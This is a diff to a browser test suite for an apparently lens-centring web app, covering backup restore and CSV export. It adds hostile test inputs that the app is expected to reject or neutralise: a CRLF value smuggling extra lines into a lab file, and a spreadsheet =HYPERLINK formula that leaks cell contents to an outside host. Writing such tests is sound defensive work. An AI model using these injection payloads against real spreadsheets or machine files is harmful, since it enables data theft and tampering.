@@ -211,9 +211,13 @@ describe('two windows of the app', () => {
 describe('backup and restore', () => {
   it('a backup, the account deleted, the backup restored: the stored text is exactly what it was', async () => {
     const s = await openApp(browser, app.url, { acceptDownloads: true, storage: { [DB_KEY]: TEXT } });
+    // A record saved here, with the forms the wizard writes, restores as well.
+    await measureAndSave(s, 'Neri');
+    const stored = (await readStorage(s.page, DB_KEY))!;
+    expect(stored.startsWith(`${TEXT}|Neri!`)).toBe(true);
     await openList(s);
     const backup = await handedOver(s.page, () => tap(s, '#backupDatabase'));
-    expect(backup).toEqual({ name: `centring-backup-${await today(s.page)}.txt`, text: TEXT });
+    expect(backup).toEqual({ name: `centring-backup-${await today(s.page)}.txt`, text: stored });
     await tap(s, '#deleteAccount');
     const restarted = s.page.waitForEvent('load');
     await answerDialog(s.page, true);
@@ -222,10 +226,10 @@ describe('backup and restore', () => {
     expect(await readStorage(s.page, DB_KEY)).toBeNull();
     // The registration screen offers the restore.
     await chooseRestoreFile(s, backup.text);
-    expect(await answerDialog(s.page, true)).toContain('Records in this backup: 3.');
-    await s.page.waitForFunction(() => document.querySelectorAll('#dbList .recordButton').length === 3);
-    expect(await readStorage(s.page, DB_KEY)).toBe(TEXT);
-    expect(await recordNames(s)).toEqual(['Anna ', 'Zoë "Bruno" <b> ✓', "Carla D'Amico "]);
+    expect(await answerDialog(s.page, true)).toContain('Records in this backup: 4.');
+    await s.page.waitForFunction(() => document.querySelectorAll('#dbList .recordButton').length === 4);
+    expect(await readStorage(s.page, DB_KEY)).toBe(stored);
+    expect(await recordNames(s)).toEqual(['Anna ', 'Zoë "Bruno" <b> ✓', "Carla D'Amico ", 'Neri ']);
     expect(await seen(s.page, '#registration')).toBe(false);
     await s.context.close();
   });
@@ -234,6 +238,12 @@ describe('backup and restore', () => {
     ['a text that is no backup', 'hello', 'it is not a backup of this app.'],
     ['a record cut short', `A!B!C!D|${record('Anna').slice(0, 30)}`, 'record 1 has 4 fields instead of 12.'],
     ['an account of three fields', `A!B!C|${record('Anna')}`, 'its account has 3 fields instead of 4.'],
+    [
+      'a field that would add lines to the lab file',
+      `A!B!C!D|${record('Anna')}|${record('Bruno', { 3: '18.4\r\nJOB=999\r\nHBOX=99;99' })}`,
+      'in record 2, the DBL reads "18.4\\r\\nJOB=999\\r\\nHBOX=99;99", which is not a value this app writes.',
+    ],
+    ['an account name with a line break', `A\nZ!B!C!D|${record('Anna')}`, 'in the account, the Name reads "A\\nZ", which is not a value this app writes.'],
   ])('refuses %s and changes nothing; a good file replaces the database after downloading it', async (_case, bad, why) => {
     const s = await openApp(browser, app.url, { acceptDownloads: true, storage: { [DB_KEY]: TEXT } });
     await openList(s);
@@ -254,8 +264,9 @@ describe('backup and restore', () => {
 });
 
 describe('files for a spreadsheet and for the lab', () => {
-  it('writes every record as a CSV row, quoting commas, quotes and line breaks', async () => {
-    const text = `A!B!C!D|${record('Rossi, Anna')}|${record('Bruno "Bibi"', { 11: '1' })}|${record('Two\nLines')}`;
+  it('writes every record as a CSV row: commas and quotes quoted, no line break in a cell, no name run as a formula', async () => {
+    const formula = '=HYPERLINK("http://x/?"&A1,"click")';
+    const text = `A!B!C!D|${record('Rossi, Anna')}|${record('Bruno "Bibi"', { 11: '1' })}|${record('Two\nLines')}|${record(formula)}`;
     const s = await openApp(browser, app.url, { acceptDownloads: true, doc: 'Ferna-Razud.html', storage: { [DB_KEY]: text, zerithcheck_lingua: 'ita' } });
     await openList(s);
     const csv = await handedOver(s.page, () => tap(s, '#exportCsv'));
@@ -266,7 +277,8 @@ describe('files for a spreadsheet and for the lab', () => {
         'Altezza destra,Altezza sinistra,DAL,Inclinazione,Angolo Avvolgimento,Diametro destro,Diametro sinistro,Inviato\r\n' +
         `1,"Rossi, Anna",${values},0\r\n` +
         `2,"Bruno ""Bibi""",${values},1\r\n` +
-        `3,"Two\nLines",${values},0\r\n`,
+        `3,Two Lines,${values},0\r\n` +
+        `4,"'=HYPERLINK(""http://x/?""&A1,""click"")",${values},0\r\n`,
     );
     await s.context.close();
   });
